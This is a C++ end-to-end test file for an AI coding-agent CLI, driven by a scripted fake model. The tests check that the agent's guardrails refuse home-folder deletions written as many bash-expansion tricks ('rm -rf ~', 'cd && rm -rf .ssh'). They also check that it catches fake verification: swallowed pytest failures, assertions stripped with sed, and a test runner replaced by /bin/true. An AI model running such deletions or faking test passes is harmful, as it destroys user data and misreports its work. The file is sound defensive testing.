// The real binary against a loopback OpenAI-compatible model: one-shot
// prompts, piped text, --json, Ctrl+C during a turn, and `fix` on a real
// pytest project (a verified patch, crystal replay, a refused test
// weakening, and git delivery).
#include <gtest/gtest.h>
#include <signal.h>
#include <unistd.h>

#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <functional>
#include <iostream>
#include <mutex>
#include <thread>

#include "platform/process.hpp"
#include "support/bash_sandbox.hpp"
#include "support/fake_model/fake_model.hpp"
#include "support/interpreters.hpp"
#include "support/pinned_jest.hpp"
#include "e2e/model_turn.hpp"
#include "support/run_brenwick.hpp"
#include "support/wait.hpp"
#include "util/file_lock.hpp"
#include "util/hash.hpp"
#include "util/json.hpp"

using namespace brenwick::testing;
namespace stdfs = std::filesystem;

namespace {

// A model that answers every chat request with `reply(request_index)`.
struct ScriptedModel {
    FakeModelServer server;
    std::function<std::string(size_t)> reply;
    std::atomic<size_t> served{0};
    std::mutex mu;
    std::vector<std::chrono::steady_clock::time_point> arrivals;

    ScriptedModel() {
        server.handle("/v1/chat/completions", [this](const LoggedRequest&) {
            {
                std::lock_guard lock(mu);
                arrivals.push_back(std::chrono::steady_clock::now());
            }
            FakeReply r;
            r.pieces = split_every(sse_body({openai_delta(reply(served++))}), 7);
            return r;
        });
    }
    // The time between the arrivals of requests `i` and `i + 1`.
    std::chrono::milliseconds gap_after(size_t i) {
        std::lock_guard lock(mu);
        return std::chrono::duration_cast<std::chrono::milliseconds>(arrivals.at(i + 1) - arrivals.at(i));
    }
    std::vector<std::string> args(std::vector<std::string> rest) const {
        std::vector<std::string> a = {"--backend", "openai", "--openai-url", server.base_url() + "/v1",
                                      "--openai-key", "sk-test", "-m", "gpt-test"};
        a.insert(a.end(), rest.begin(), rest.end());
        return a;
    }
};

std::string tool_call(const std::string& name, const brenwick::json::Json& args) { return tool_call_text(name, args); }

// A program file changed less than a second before a turn began counts as
// the turn's own (the kernel's file clock trails); fixtures that a turn runs
// as installed programs are made this long before it.
constexpr auto kBeforeTheTurn = std::chrono::milliseconds(1100);

void write(const stdfs::path& p, const std::string& text) { std::ofstream(p, std::ios::binary) << text; }
std::string read(const stdfs::path& p) {
    std::ifstream in(p, std::ios::binary);
    return {std::istreambuf_iterator<char>(in), {}};
}

int git(const stdfs::path& dir, const std::string& args, std::string* out = nullptr) {
    std::string cmd = "cd '" + dir.string() + "' && git " + args + " 2>/dev/null";
    FILE* p = ::popen(cmd.c_str(), "r");
    if (!p) return -1;
    char buf[4096];
    std::string text;
    while (size_t n = std::fread(buf, 1, sizeof buf, p)) text.append(buf, n);
    int rc = ::pclose(p);
    if (out) *out = text;
    return WEXITSTATUS(rc);
}

constexpr const char* kBuggy = "def greet(name):\n    return \"Hello, \" + name + \"?\"\n";
constexpr const char* kTest = "from calc import greet\n\n\ndef test_greet():\n    assert greet(\"Bob\") == \"Hello, Bob!\"\n";

// A pytest project in a git repository with one failing test; the bug is a
// string constant, which no one-line mutation rule touches.
void make_project(const Sandbox& box) {
    write(box.workspace() / "calc.py", kBuggy);
    write(box.workspace() / "test_calc.py", kTest);
    ASSERT_EQ(git(box.workspace(), "init -q -b main"), 0);
    git(box.workspace(), "config user.email dev@example.com");
    git(box.workspace(), "config user.name Dev");
    ASSERT_EQ(git(box.workspace(), "add -A"), 0);
    ASSERT_EQ(git(box.workspace(), "commit -qm init"), 0);
}

const std::string kFixPatch =
    tool_call("apply_patch", {{"path", "calc.py"}, {"original", "name + \"?\""}, {"replacement", "name + \"!\""}});

}  // namespace

TEST(AgentOneShot, PromptIsAnsweredAsTextOrOneJsonObject) {
    Sandbox box;
    ScriptedModel model;
    model.reply = [](size_t) { return std::string("Pelicans are large water birds."); };
    auto text = run_brenwick(box, model.args({"hello, tell me about pelicans"}));
    EXPECT_EQ(text.exit_code, 0) << text.stderr_text;
    EXPECT_NE(text.stdout_text.find("Pelicans are large water birds."), std::string::npos);

    auto json = run_brenwick(box, model.args({"--json", "hello, tell me about pelicans"}));
    EXPECT_EQ(json.exit_code, 0) << json.stderr_text;
    auto doc = brenwick::json::parse(json.stdout_text);
    ASSERT_TRUE(doc) << json.stdout_text;
    EXPECT_EQ((*doc)["status"], "ok");
    EXPECT_EQ((*doc)["response"], "Pelicans are large water birds.");
}

// The answer's styling (inline code, bold, a fenced block) and the footer
// follow the program's one colour decision: nothing but text into a pipe or
// under NO_COLOR, colour where CLICOLOR_FORCE asks for it; and --quiet turns
// colour off everywhere, outranking even CLICOLOR_FORCE.
TEST(AgentOneShot, PipedAnswersCarryColourOnlyWhenForced) {
    Sandbox box;
    ScriptedModel model;
    model.reply = [](size_t) { return std::string("Run `make test` for **all** of it:\n```sh\nmake test\n```\n"); };
    const std::string code_colour = "\x1b[38;2;212;212;216m";
    struct Case {
        const char* name;
        std::vector<brenwick::platform::EnvOverride> env;
        std::vector<std::string> args;
        bool coloured;
    };
    const std::vector<Case> cases = {
        {"piped", {}, model.args({"how do I run the tests"}), false},
        {"NO_COLOR", {{"NO_COLOR", "1"}}, model.args({"how do I run the tests"}), false},
        {"CLICOLOR_FORCE", {{"CLICOLOR_FORCE", "1"}}, model.args({"how do I run the tests"}), true},
        {"CLICOLOR_FORCE /help", {{"CLICOLOR_FORCE", "1"}}, {"/help"}, true},
        {"--quiet over CLICOLOR_FORCE", {{"CLICOLOR_FORCE", "1"}}, {"--quiet", "/help"}, false},
    };
    for (const auto& c : cases) {
        auto r = run_brenwick(box, c.args, c.env);
        EXPECT_EQ(r.exit_code, 0) << c.name << r.stderr_text;
        if (c.coloured) {
            EXPECT_NE(r.stdout_text.find('\x1b'), std::string::npos) << c.name << r.stdout_text;
        } else {
            EXPECT_EQ(r.stdout_text.find('\x1b'), std::string::npos) << c.name << r.stdout_text;
            EXPECT_EQ(r.stderr_text.find('\x1b'), std::string::npos) << c.name << r.stderr_text;
        }
        if (c.args.back() != "/help") {
            const std::string code = c.coloured ? code_colour + "make test\x1b[0m" : "make test";
            EXPECT_NE(r.stdout_text.find("Run " + code + " for "), std::string::npos) << c.name << r.stdout_text;
        }
    }
}

TEST(AgentOneShot, PipedTextFollowsThePromptAsContext) {
    Sandbox box;
    ScriptedModel model;
    model.reply = [](size_t) { return std::string("Seen."); };
    auto r = run_brenwick(box, model.args({"summarise this"}), {}, std::string("line one of the log\n"));
    EXPECT_EQ(r.exit_code, 0) << r.stderr_text;
    auto requests = model.server.requests_to("/v1/chat/completions");
    ASSERT_EQ(requests.size(), 1u);
    EXPECT_NE(requests[0].body.find("summarise this\\n\\nContext:\\nline one of the log"), std::string::npos);
}

// A secret that a tool prints (here a file name that find_files lists; the
// tool masks nothing itself) reaches the model masked.
TEST(AgentOneShot, ASecretPrintedByAToolNeverReachesTheModel) {
    Sandbox box;
    const std::string secret = "ghp_" + std::string(36, 'K');
    write(box.workspace() / ("key-" + secret + ".txt"), "x\n");
    ScriptedModel model;
    model.reply = [](size_t i) {
        return i == 0 ? tool_call("find_files", {{"pattern", "key-"}})
                      : std::string("There is one key file.");
    };
    auto r = run_brenwick(box, model.args({"which key files are there"}));
    EXPECT_EQ(r.exit_code, 0) << r.stderr_text;
    auto requests = model.server.requests_to("/v1/chat/completions");
    ASSERT_GE(requests.size(), 2u);
    EXPECT_NE(requests[1].body.find("key-"), std::string::npos) << requests[1].body;
    for (const auto& request : requests) EXPECT_EQ(request.body.find(secret), std::string::npos) << request.body;
    EXPECT_EQ(r.stdout_text.find(secret), std::string::npos);
}

// Every request offers the tools in their compact form, and before each
// request the turn compacts the conversation to the model's context window:
// after three file views of about 8,000 tokens each, a model with a window
// of 8,192 tokens gets the first exchange folded into one note; one with a
// window of 128,000 gets the whole conversation.
TEST(AgentOneShot, RequestsCarryCompactToolsAndFitTheContextWindow) {
    const struct {
        const char* model;
        bool compacted;
    } cases[] = {{"llama-3.1-8b", true}, {"gpt-4o", false}};
    for (const auto& c : cases) {
        Sandbox box;
        std::string big;
        for (int i = 0; i < 400; ++i) big += "alpha beta gamma delta epsilon zeta eta theta iota kappa lambda mu\n";
        write(box.workspace() / "big.txt", big);
        ScriptedModel model;
        model.reply = [](size_t i) {
            return i < 3 ? tool_call("view_file", {{"path", "big.txt"}, {"start_line", 1 + 100 * i}, {"end_line", 400}})
                         : std::string("The file repeats the Greek alphabet.");
        };
        auto r = run_brenwick(box, {"--backend", "openai", "--openai-url", model.server.base_url() + "/v1",
                                    "--openai-key", "sk-test", "-m", c.model, "what is in big.txt"});
        EXPECT_EQ(r.exit_code, 0) << r.stderr_text;
        auto requests = model.server.requests_to("/v1/chat/completions");
        ASSERT_EQ(requests.size(), 4u) << c.model;
        EXPECT_NE(requests[0].body.find(R"("description":"Run shell command.")"), std::string::npos);
        EXPECT_NE(requests[0].body.find(R"("tool_choice":"auto")"), std::string::npos);
        for (size_t i = 0; i < 3; ++i) EXPECT_EQ(requests[i].body.find("[Context Compaction:"), std::string::npos);
        EXPECT_EQ(requests[3].body.find("[Context Compaction: 2 intermediate turns compacted (~") != std::string::npos,
                  c.compacted)
            << c.model;
    }
}

// Step lines show what the approval prompt would: the search query with its
// key masked. A file name the model made up with invisible reordering or
// zero-width characters shows them as visible escapes.
TEST(AgentOneShot, StepLinesMaskSecretsAndShowInvisibleCharacters) {
    Sandbox box;
    stdfs::create_directories(box.workspace());
    const std::string key = "sk-proj-" + std::string(40, 'Q');
    ScriptedModel model;
    model.reply = [&](size_t i) {
        if (i == 0) return tool_call("web_search", {{"query", "weather api " + key}});
        if (i == 1) return tool_call("view_file", {{"path", "invoice\u202Efdp.py"}});
        if (i == 2) return tool_call("view_file", {{"path", "ad\u200Bmin.py"}});
        return std::string("Nothing found.");
    };
    auto r = run_brenwick(box, model.args({"--mode", "auto", "look up the weather api"}), {{"BRENWICK_OFFLINE", "1"}});
    EXPECT_EQ(r.exit_code, 0) << r.stdout_text << r.stderr_text;
    EXPECT_NE(r.stdout_text.find("\xE2\x97\x86 web_search weather api [API_KEY_REDACTED]"), std::string::npos)
        << r.stdout_text;
    EXPECT_EQ(r.stdout_text.find("QQQQQQQQ"), std::string::npos) << r.stdout_text;
    EXPECT_NE(r.stdout_text.find("invoice<U+202E>fdp.py"), std::string::npos) << r.stdout_text;
    EXPECT_NE(r.stdout_text.find("ad<U+200B>min.py"), std::string::npos) << r.stdout_text;
    for (std::string raw : {"\u202E", "\u200B"}) EXPECT_EQ(r.stdout_text.find(raw), std::string::npos);
}

// Only a command whose success proves a test run is the turn's test run:
// after an edit, a successful command that merely mentions a test word, or
// one that swallows a failing suite's status, leaves the receipt unverified
// and stores no fix (and its step line names the failures); a real pytest
// run, or the project's own test script, verifies it.
TEST(AgentOneShot, OnlyARealTestRunVerifiesTheReceipt) {
    struct Case {
        const char* command;
        bool suite_passes;
        bool verified;
        const char* gate = nullptr;  // the receipt's test gate, when the run is a test run
        const char* step = "\xE2\x9C\x96 1 failed, 1 passed";  // the step line over a failing suite
    };
    const Case cases[] = {
        {"mkdir test_data", true, false},
        {"echo install pytest", true, false},
        {"pytest -q || true", false, false},
        {"trap 'exit 0' ERR; pytest -q", false, false},
        {"pytest -q", true, true},
        {"./scripts/test", true, true},
        // The verdict rests on the run's output: a project script that
        // swallows a failing run's status, and a filter that leaves no test
        // to run.
        {"./scripts/test_all.sh", false, false, "NOT_RUN -> FAILING"},
        // A filter that ran no test proves nothing by itself: the program
        // runs the project's command, and that run verifies the change.
        {"python3 -m unittest discover -k no_such_test", true, true,
         "the project's test command over the tests as they stood"},
        // A redirection makes the line mutating; its failing verdict
        // survives the failed batch's restore.
        {"pytest -q -p no:cacheprovider 2>&1", false, false, "NOT_RUN -> FAILING", "\xE2\x9C\x96 exit 1 \xC2\xB7 1 failed"},
        {"pytest -q -p no:cacheprovider 2>&1", true, true, "NOT_RUN -> PASSING"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.command);
        Sandbox box;
        stdfs::create_directories(box.workspace() / "scripts");
        write(box.workspace() / "test_ok.py", "def test_ok():\n    assert True\n");
        if (!c.suite_passes) write(box.workspace() / "test_broken.py", "def test_broken():\n    assert 1 == 2\n");
        write(box.workspace() / "scripts" / "test",
              std::string("#!/bin/sh\nexec ") + kSystemPython + " -m pytest -q -p no:cacheprovider \"$@\"\n");
        stdfs::permissions(box.workspace() / "scripts" / "test", stdfs::perms::owner_all);
        write(box.workspace() / "scripts" / "test_all.sh",
              std::string("#!/bin/sh\n") + kSystemPython + " -m pytest -q -p no:cacheprovider\nexit 0\n");
        stdfs::permissions(box.workspace() / "scripts" / "test_all.sh", stdfs::perms::owner_all);
        std::this_thread::sleep_for(kBeforeTheTurn);
        ScriptedModel model;
        model.reply = [&](size_t i) {
            if (i == 0) return tool_call("write_file", {{"path", "notes.py"}, {"content", "VALUE = 1\n"}});
            if (i == 1) return tool_call("run_command", {{"command", c.command}});
            return std::string("The change is in place.");
        };
        auto r = run_brenwick(box, model.args({"--mode", "auto", "add notes.py with VALUE = 1"}));
        EXPECT_EQ(r.exit_code, 0) << r.stdout_text << r.stderr_text;
        EXPECT_NE(r.stdout_text.find("VERIFICATION RECEIPT"), std::string::npos) << r.stdout_text;
        EXPECT_EQ(r.stdout_text.find("RECEIPT \xC2\xB7 VERIFIED") != std::string::npos, c.verified) << r.stdout_text;
        EXPECT_EQ(r.stdout_text.find("NOT_RUN -> PASSING") != std::string::npos, c.verified) << r.stdout_text;
        EXPECT_EQ(r.stdout_text.find("Crystal saved") != std::string::npos, c.verified) << r.stdout_text;
        if (c.gate) {
            EXPECT_NE(r.stdout_text.find(c.gate), std::string::npos) << r.stdout_text;
        }
        if (!c.suite_passes) {
            EXPECT_NE(r.stdout_text.find(c.step), std::string::npos) << r.stdout_text;
            EXPECT_EQ(r.stdout_text.find("\xE2\x9C\x94 1 passed"), std::string::npos) << r.stdout_text;
        }
    }
}

// `make test` beside a folder named test, with the target not .PHONY, builds
// nothing: "make: 'test' is up to date." under status 0 is no test run. The
// same turn with the target declared .PHONY runs the suite and verifies.
TEST(AgentOneShot, AMakeRunThatBuiltNothingIsNotVerified) {
    for (bool phony : {false, true}) {
        SCOPED_TRACE(phony ? "phony" : "not phony");
        Sandbox box;
        stdfs::create_directories(box.workspace() / "test");
        write(box.workspace() / "test" / "test_ok.py", "def test_ok():\n    assert True\n");
        write(box.workspace() / "Makefile", std::string(phony ? ".PHONY: test\n" : "") + "test:\n\t" + kSystemPython +
                                                " -m pytest -q -p no:cacheprovider test\n");
        std::this_thread::sleep_for(kBeforeTheTurn);
        ScriptedModel model;
        model.reply = [&](size_t i) {
            if (i == 0) return tool_call("write_file", {{"path", "notes.py"}, {"content", "VALUE = 1\n"}});
            if (i == 1) return tool_call("run_command", {{"command", "make test"}});
            return std::string("The change is in place.");
        };
        auto r = run_brenwick(box, model.args({"--mode", "auto", "add notes.py with VALUE = 1"}));
        EXPECT_EQ(r.exit_code, 0) << r.stdout_text << r.stderr_text;
        EXPECT_EQ(r.stdout_text.find("RECEIPT \xC2\xB7 VERIFIED") != std::string::npos, phony) << r.stdout_text;
        EXPECT_EQ(r.stdout_text.find("NOT_RUN -> PASSING") != std::string::npos, phony) << r.stdout_text;
        EXPECT_EQ(r.stdout_text.find("Crystal saved") != std::string::npos, phony) << r.stdout_text;
        if (!phony) {
            EXPECT_NE(r.stdout_text.find("NOT_RUN -> NOT_RUN (make test)"), std::string::npos) << r.stdout_text;
        }
    }
}

// Passing tests the turn changed certify nothing by themselves: a test
// configuration file written by a tool leaves the verdict to the program's
// own run over the configuration as it stood, and a test loosened by a shell
// command keeps the receipt from saying VERIFIED and names the file.
TEST(AgentOneShot, ATurnThatChangesItsTestsIsNeverVerified) {
    struct Case {
        const char* name;
        brenwick::json::Json second_call;  // [tool, args]
        const char* title;
        const char* note;
        bool stored;  // a crystal saved
    };
    const Case cases[] = {
        {"config written",
         {"write_file", {{"path", "pytest.ini"}, {"content", "[pytest]\naddopts = -p no:cacheprovider\n"}}},
         "VERIFICATION RECEIPT \xC2\xB7 VERIFIED", "the project's test command over the tests as they stood", true},
        {"assertion removed by a command",
         {"run_command", {{"command", "sed -i 's/assert 2 + 2 == 4/pass/' test_ok.py"}}},
         "VERIFICATION RECEIPT \xC2\xB7 ERROR", "test weakened: Assertion stripping in test file 'test_ok.py'", false},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        Sandbox box;
        write(box.workspace() / "test_ok.py", "def test_ok():\n    assert 1 + 1 == 2\n    assert 2 + 2 == 4\n");
        ScriptedModel model;
        model.reply = [&](size_t i) {
            if (i == 0) return tool_call("write_file", {{"path", "notes.py"}, {"content", "VALUE = 1\n"}});
            if (i == 1) return tool_call(c.second_call[0].get<std::string>(), c.second_call[1]);
            if (i == 2) return tool_call("run_command", {{"command", "pytest -q -p no:cacheprovider"}});
            return std::string("The change is in place.");
        };
        auto r = run_brenwick(box, model.args({"--mode", "auto", "add notes.py with VALUE = 1"}));
        EXPECT_EQ(r.exit_code, 0) << r.stdout_text << r.stderr_text;
        EXPECT_NE(r.stdout_text.find("\xE2\x9C\x94 1 passed"), std::string::npos) << r.stdout_text;
        EXPECT_NE(r.stdout_text.find(c.title), std::string::npos) << r.stdout_text;
        EXPECT_NE(r.stdout_text.find(c.note), std::string::npos) << r.stdout_text;
        EXPECT_EQ(r.stdout_text.find("Crystal saved") != std::string::npos, c.stored) << r.stdout_text;
    }
}

// A test file the turn renames keeps its assertions: the gate reads the
// rename as a move, never as every assertion stripped from the old name.
TEST(AgentOneShot, ARenamedTestFileIsAMove) {
    Sandbox box;
    write(box.workspace() / "test_ok.py", "def test_ok():\n    assert 1 + 1 == 2\n    assert 2 + 2 == 4\n");
    ScriptedModel model;
    model.reply = [&](size_t i) {
        if (i == 0) return tool_call("write_file", {{"path", "notes.py"}, {"content", "VALUE = 1\n"}});
        if (i == 1) return tool_call("run_command", {{"command", "mv test_ok.py test_sums.py"}});
        if (i == 2) return tool_call("run_command", {{"command", "pytest -q -p no:cacheprovider"}});
        return std::string("The change is in place.");
    };
    auto r = run_brenwick(box, model.args({"--mode", "auto", "add notes.py with VALUE = 1"}));
    EXPECT_EQ(r.exit_code, 0) << r.stdout_text << r.stderr_text;
    EXPECT_NE(r.stdout_text.find("\xE2\x9C\x94 1 passed"), std::string::npos) << r.stdout_text;
    EXPECT_EQ(r.stdout_text.find("Assertion stripping"), std::string::npos) << r.stdout_text;
    EXPECT_EQ(r.stdout_text.find("RECEIPT \xC2\xB7 ERROR"), std::string::npos) << r.stdout_text;
}

// A runner inside a virtual environment counts as installed only while no
// tool of the turn wrote it: not after a command of the turn replaced it,
// nor when the same line does.
TEST(AgentOneShot, ARunnerTheTurnWroteDoesNotVerify) {
    struct Case {
        std::vector<std::string> commands;
        bool verified;
    };
    const Case cases[] = {
        {{".venv/bin/pytest -q"}, true},
        {{"cp /bin/true .venv/bin/pytest", ".venv/bin/pytest -q"}, false},
        {{"cp /bin/true .venv/bin/pytest && .venv/bin/pytest -q"}, false},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.commands.back());
        Sandbox box;
        write(box.workspace() / "test_ok.py", "def test_ok():\n    assert True\n");
        write(box.workspace() / "test_broken.py", "def test_broken():\n    assert 1 == 2\n");
        stdfs::create_directories(box.workspace() / ".venv/bin");
        write(box.workspace() / ".venv/pyvenv.cfg", "home = /usr/bin\n");
        write(box.workspace() / ".venv/bin/pytest",
              std::string("#!/bin/sh\nexec ") + kSystemPython + " -m pytest -p no:cacheprovider \"$@\" test_ok.py\n");
        stdfs::permissions(box.workspace() / ".venv/bin/pytest", stdfs::perms::owner_all);
        std::this_thread::sleep_for(kBeforeTheTurn);
        ScriptedModel model;
        model.reply = [&](size_t i) {
            if (i == 0) return tool_call("write_file", {{"path", "notes.py"}, {"content", "VALUE = 1\n"}});
            if (i - 1 < c.commands.size()) return tool_call("run_command", {{"command", c.commands[i - 1]}});
            return std::string("The change is in place.");
        };
        auto r = run_brenwick(box, model.args({"--mode", "auto", "add notes.py with VALUE = 1"}));
        EXPECT_EQ(r.exit_code, 0) << r.stdout_text << r.stderr_text;
        EXPECT_NE(r.stdout_text.find("VERIFICATION RECEIPT"), std::string::npos) << r.stdout_text;
        EXPECT_EQ(r.stdout_text.find("RECEIPT \xC2\xB7 VERIFIED") != std::string::npos, c.verified) << r.stdout_text;
    }
}

// A model in auto mode tries what hardening round three found: a view_file
// path of thirty thousand components (refused at once by its length) and a
// deletion in the home folder behind a bare `cd` (refused by the command
// policy; the sandbox's ~/.ssh stays).
TEST(AgentOneShot, AutoModeRefusesAnOverlongPathAndADeletionBehindCd) {
    Sandbox box;
    stdfs::create_directories(box.home() / ".ssh");
    write(box.home() / ".ssh" / "id_ed25519", "key\n");
    std::string deep = "a";
    for (int i = 1; i < 30'000; ++i) deep += "/a";
    ScriptedModel model;
    model.reply = [&deep](size_t i) {
        if (i == 0) return tool_call("view_file", {{"path", deep}});
        if (i == 1) return tool_call("run_command", {{"command", "cd && rm -rf .ssh"}});
        return std::string("Done.");
    };
    auto r = run_brenwick(box, model.args({"--mode", "auto", "tidy up"}));
    EXPECT_EQ(r.exit_code, 0) << r.stdout_text << r.stderr_text;
    auto requests = model.server.requests_to("/v1/chat/completions");
    ASSERT_GE(requests.size(), 3u);
    EXPECT_NE(requests[1].body.find("Security Block: Path longer than"), std::string::npos);
    EXPECT_NE(requests[2].body.find("Recursive deletion targeting system or root path blocked"), std::string::npos);
    EXPECT_TRUE(stdfs::exists(box.home() / ".ssh" / "id_ed25519"));
}

// The deletion rule reads a run_command line as the shell will: a deletion
// on the line after a harmless command, and one behind a `cd` inside a
// function, are refused with the policy's text, and the scratch home stays.
TEST(AgentOneShot, AutoModeRefusesDeletionsTheShellWouldRun) {
    Sandbox box;
    stdfs::create_directories(box.home() / ".ssh");
    write(box.home() / ".ssh" / "id_ed25519", "key\n");
    write(box.home() / "notes.txt", "keep\n");
    ScriptedModel model;
    model.reply = [](size_t i) {
        if (i == 0) return tool_call("run_command", {{"command", "true\nrm -rf ~"}});
        if (i == 1) return tool_call("run_command", {{"command", "f() { cd; }; f; rm -rf .ssh"}});
        return std::string("Done.");
    };
    auto r = run_brenwick(box, model.args({"--mode", "auto", "clean up"}));
    EXPECT_EQ(r.exit_code, 0) << r.stdout_text << r.stderr_text;
    auto requests = model.server.requests_to("/v1/chat/completions");
    ASSERT_GE(requests.size(), 3u);
    // The tool results travel back as JSON strings: the newline is escaped.
    EXPECT_NE(requests[1].body.find(
                  "Security Block: Recursive deletion targeting system or root path blocked: 'true\\nrm -rf ~'"),
              std::string::npos)
        << requests[1].body;
    EXPECT_NE(requests[2].body.find("Security Block: Recursive deletion targeting system or root path blocked: "
                                    "'f() { cd; }; f; rm -rf .ssh'"),
              std::string::npos)
        << requests[2].body;
    EXPECT_EQ(read(box.home() / "notes.txt"), "keep\n");
    EXPECT_TRUE(stdfs::exists(box.home() / ".ssh" / "id_ed25519"));
}

// The deletion rule judges a target as bash will expand it, in the
// environment the command receives: an unset variable is empty, a coprocess
// runs its command, $(echo ~) is the home, and the values a reading must
// know as bash does (positional parameters, ${u-word}, quoted patterns,
// brace steps, empty words, xargs input) are known. A stand-in rm first on PATH
// records what bash hands it, so a regression deletes nothing; the allowed
// substitution reaches it.
TEST(AgentOneShot, AutoModeJudgesDeletionTargetsAsBashExpandsThem) {
    Sandbox box;
    const stdfs::path bin = box.root / "bin";
    const stdfs::path log = box.root / "rm.log";
    stdfs::create_directories(bin);
    write(bin / "rm", "#!/bin/sh\nprintf '%s\\n' \"$*\" >> '" + log.string() + "'\n");
    stdfs::permissions(bin / "rm", stdfs::perms::owner_all);
    stdfs::create_directories(box.workspace() / "pkg" / "__pycache__");
    std::string doubled = "x=ab; ";
    for (int k = 0; k < 28; ++k) doubled += "x=$x$x; ";
    const std::vector<std::string> refused = {
        R"x(rm -rf "$BUILD_DIR"/*)x", "coproc rm -rf ~", R"x(rm -rf "$(echo ~)")x",
        // Values known as bash knows them: positional parameters in a
        // function, after shift and in sh -c; the whole word of ${u-…};
        // a quoted pattern character; a brace range with a step; an
        // empty quoted word; xargs fed the home; a doubled value past
        // what is followed, with the home after it.
        R"x(f() { rm -rf "$1"; }; f ~)x", "set -- x ~; shift; rm -rf $1", R"x(sh -c 'rm -rf "$1"' _ ~)x",
        "rm -rf ${u-out $HOME}", R"x(rm -rf "${HOME%%"*"}")x", "rm -rf /{e..e..1}tc", R"x(set -- "" ~; rm -rf "$2")x",
        "echo ~ | xargs rm -rf", doubled + "rm -rf ~"};
    ScriptedModel model;
    model.reply = [&refused](size_t i) {
        if (i < refused.size()) return tool_call("run_command", {{"command", refused[i]}});
        if (i == refused.size()) return tool_call("run_command", {{"command", "rm -rf $(find . -name __pycache__)"}});
        return std::string("Done.");
    };
    const char* path = std::getenv("PATH");
    auto r = run_brenwick(box, model.args({"--mode", "auto", "clean up"}),
                          {{"PATH", bin.string() + ":" + std::string(path ? path : "/usr/bin:/bin")}});
    EXPECT_EQ(r.exit_code, 0) << r.stdout_text << r.stderr_text;
    auto requests = model.server.requests_to("/v1/chat/completions");
    ASSERT_GE(requests.size(), refused.size() + 2);
    for (size_t i = 0; i < refused.size(); ++i) {
        const std::string expected = brenwick::json::dump(brenwick::json::Json(
            "Security Block: Recursive deletion targeting system or root path blocked: '" + refused[i] + "'"));
        EXPECT_NE(requests[i + 1].body.find(expected.substr(1, expected.size() - 2)), std::string::npos)
            << refused[i] << "\n" << requests[i + 1].body;
    }
    EXPECT_EQ(read(log), "-rf ./pkg/__pycache__\n");
}

// A turn that edits a file and then fails is rolled back: the file is put
// back exactly as it was, line endings, tabs and a missing final newline
// included.
TEST(AgentOneShot, ARolledBackTurnRestoresTheFileByteForByte) {
    Sandbox box;
    const std::string original = "first line\r\n\tindented  \n\xC3\xA9t\xC3\xA9 \xE2\x86\x92 no final newline";
    write(box.workspace() / "notes.txt", original);
    ScriptedModel model;
    model.reply = [](size_t i) {
        if (i == 0) return tool_call("view_file", {{"path", "notes.txt"}});
        if (i == 1)
            return tool_call("write_file", {{"path", "notes.txt"}, {"content", "replaced\n"}}) + "\n" +
                   tool_call("run_command", {{"command", "false"}});
        return std::string("I could not finish the change.");
    };
    auto r = run_brenwick(box, model.args({"--auto-rollback", "--mode", "auto", "rewrite notes.txt"}));
    EXPECT_EQ(r.exit_code, 0) << r.stdout_text << r.stderr_text;
    // The write did happen before the failing command.
    EXPECT_NE(r.stdout_text.find("+1 lines written"), std::string::npos) << r.stdout_text;
    EXPECT_NE((r.stdout_text + r.stderr_text).find("[ROLLBACK]"), std::string::npos) << r.stdout_text;
    EXPECT_EQ(read(box.workspace() / "notes.txt"), original);
}

// Rolling a failed batch back puts back the files the turn changed, not what
// the breakers counted: the same failing patch offered a second time locks
// the mutating tools, and offered a third time halts the loop.
TEST(AgentOneShot, AFailingPatchRetriedAfterItsRollbackLocksTheTools) {
    Sandbox box;
    write(box.workspace() / "app.py", "print('v1')\n");
    ScriptedModel model;
    model.reply = [](size_t i) {
        if (i == 0) return tool_call("view_file", {{"path", "app.py"}});
        if (i <= 3) return tool_call("apply_patch", {{"path", "app.py"}, {"original", "no such text"}, {"replacement", "x"}});
        return std::string("The patch does not apply.");
    };
    auto r = run_brenwick(box, model.args({"--mode", "auto", "change app.py"}));
    const auto requests = model.server.requests_to("/v1/chat/completions");
    ASSERT_GE(requests.size(), 4u) << r.stdout_text << r.stderr_text;
    EXPECT_EQ(requests[2].body.find("Mutating and command tools for this turn are now locked"), std::string::npos);
    EXPECT_NE(requests[3].body.find("The same tool/command failed 2 times in this session. Mutating and command tools "
                                    "for this turn are now locked"),
              std::string::npos)
        << requests[3].body.substr(0, 4000);
    EXPECT_NE(r.stdout_text.find("Halting repeated tool loop after consecutive breaker trips."), std::string::npos)
        << r.stdout_text;
    EXPECT_EQ(read(box.workspace() / "app.py"), "print('v1')\n");
}

// A batch whose edit fails is rolled back whole, the files its file tools
// wrote where the checkpoint's walk does not reach included (nine folders
// deep, a dot-folder, vendor), and the model is told so.
TEST(AgentOneShot, AFailedBatchRollsBackEveryFileItsToolsWrote) {
    Sandbox box;
    const std::vector<std::pair<std::string, std::string>> files = {
        {"a/b/c/d/e/f/g/h/i/deep.txt", "deep\n"},
        {".vscode/settings.json", "{}\n"},
        {"vendor/lib/helper.py", "def helper():\n    return 1\n"},
        {"app.py", "print('v1')\n"},
    };
    for (const auto& [rel, text] : files) {
        stdfs::create_directories((box.workspace() / rel).parent_path());
        write(box.workspace() / rel, text);
    }
    ScriptedModel model;
    model.reply = [&](size_t i) {
        std::string calls;
        if (i == 0) {
            for (const auto& [rel, _] : files) calls += tool_call("view_file", {{"path", rel}});
        } else if (i == 1) {
            for (size_t f = 0; f < 3; ++f) {
                const bool json = files[f].first.ends_with(".json");
                calls += tool_call("write_file", {{"path", files[f].first}, {"content", json ? "{\"batch\": 1}\n" : "batch\n"}});
            }
            calls += tool_call("apply_patch", {{"path", "app.py"}, {"original", "no such text"}, {"replacement", "x"}});
        } else {
            calls = "The edit failed.";
        }
        return calls;
    };
    auto r = run_brenwick(box, model.args({"--mode", "auto", "change the three files"}));
    EXPECT_EQ(r.exit_code, 0) << r.stdout_text << r.stderr_text;
    // The three writes landed before the failing patch.
    size_t written = 0;
    for (size_t at = 0; (at = r.stdout_text.find("lines written", at)) != std::string::npos; ++at) ++written;
    EXPECT_EQ(written, 3u) << r.stdout_text;
    EXPECT_NE(r.stdout_text.find("[ROLLBACK] Partial mutation batch failed; workspace rolled back to pre-batch state "
                                 "(0 dirty diff preserved)."),
              std::string::npos)
        << r.stdout_text;
    for (const auto& [rel, text] : files) EXPECT_EQ(read(box.workspace() / rel), text) << rel;
    auto requests = model.server.requests_to("/v1/chat/completions");
    ASSERT_GE(requests.size(), 3u);
